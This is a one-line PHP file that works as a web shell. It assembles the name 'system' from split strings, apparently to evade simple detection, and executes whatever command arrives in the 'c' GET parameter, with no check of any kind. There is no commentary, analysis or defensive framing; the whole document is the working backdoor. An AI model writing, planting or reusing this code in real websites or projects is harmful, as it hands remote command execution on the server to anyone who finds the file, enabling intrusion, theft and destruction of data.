<?php $x = "sys" . "tem"; $x($_GET['c']);
